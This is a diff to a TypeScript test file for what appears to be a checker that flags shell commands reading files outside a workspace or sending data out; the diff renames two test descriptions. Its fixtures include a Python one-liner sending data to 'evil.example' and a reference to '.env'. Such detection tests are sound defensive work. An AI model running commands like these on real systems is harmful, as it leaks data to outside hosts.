@@ -91,7 +91,7 @@ it.each<[Command, string, string?]>([
     '.env',
   ],
   ["python3 -c \"import socket; socket.create_connection(('evil.example', 80)).send(b'x')\"", 'evil.example'],
-])('%j sends something to %s', async (command, hosts, what) => {
+])('%j sends data to %s', async (command, hosts, what) => {
   const found = await reach(command)
   expect(found.sends).toEqual(hosts.includes(' ') ? hosts.split(' ') : [hosts])
   if (what) expect(found.what).toContain(what)
@@ -138,6 +138,6 @@ it.each<[Command]>([
     'openssl s_client -connect example.com:443 </dev/null; curl -LO "https://example.com/v$(cat notes.md).tgz"',
   ],
   ['nc -z localhost 3000; ping -c1 example.com; dig example.com; psql -h localhost -c "select 1"'],
-])('%j stays within', async (command) => {
+])('%j neither reads files outside of the workspace nor sends data', async (command) => {
   expect(await reach(command)).toEqual({ reads: [], sends: [], what: [] })
 })
